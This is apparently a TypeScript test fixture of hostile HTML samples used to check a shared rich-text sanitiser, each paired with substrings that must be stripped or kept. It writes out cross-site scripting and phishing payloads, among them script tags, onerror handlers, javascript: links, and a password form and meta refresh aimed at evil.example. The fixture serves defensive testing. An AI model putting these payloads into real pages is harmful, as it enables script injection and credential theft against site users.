/**
 * Hostile rich text, with what may survive of each: the table the save (server) and the show
 * (phone shell) both run through the one policy. `gone` must not appear in the kept HTML
 * (compared in lower case); `kept` must.
 */
export const hostileRichText: ReadonlyArray<{ label: string; html: string; gone: string[]; kept: string[] }> = [
  { label: 'a script', html: '<p>早评</p><script>window.pwned=1</script>', gone: ['<script', 'pwned'], kept: ['早评'] },
  {
    label: 'an event handler on a picture',
    html: '<p><img src="/media/a.png" onerror="window.pwned=1">图</p>',
    gone: ['onerror', 'pwned'],
    kept: ['<img', 'src="/media/a.png"'],
  },
  {
    label: 'a script address on a link',
    html: '<p><a href="javascript:window.pwned=1">点我</a></p>',
    gone: ['javascript:', 'pwned'],
    kept: ['点我'],
  },
  {
    label: 'a password form dressed as the app',
    html: '<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form><p>正文</p>',
    gone: ['<form', '<input', '<button', 'evil.example'],
    kept: ['正文'],
  },
  {
    label: 'an embedded page',
    html: '<iframe src="https://evil.example/"></iframe><object data="x.swf"></object><embed src="x"><p>正文</p>',
    gone: ['<iframe', '<object', '<embed', 'evil.example'],
    kept: ['正文'],
  },
  {
    label: 'a full-screen overlay',
    html: '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;color:#333">盖住</div>',
    gone: ['position', 'z-index', 'height'],
    kept: ['盖住', 'color: #333'],
  },
  {
    label: 'a style sheet and a picture fetched by a style',
    html: '<style>body{display:none}</style><p style="background: url(https://evil.example/x.png)">正文</p>',
    gone: ['<style', 'url(', 'evil.example'],
    kept: ['正文'],
  },
  {
    label: 'a vector picture with a script inside',
    html: '<svg><script>window.pwned=1</script><a xlink:href="javascript:1">x</a></svg><p>正文</p>',
    gone: ['<svg', 'pwned', 'javascript:'],
    kept: ['正文'],
  },
  {
    label: 'a link that opens a new window or downloads',
    html: '<p><a href="https://example.com/a" target="_blank" download ping="https://evil.example">链接</a></p>',
    gone: ['target=', 'download', 'ping='],
    kept: ['href="https://example.com/a"', '链接'],
  },
  {
    label: 'a meta refresh and a base address',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><p>正文</p>',
    gone: ['<meta', '<base', 'evil.example'],
    kept: ['正文'],
  },
];
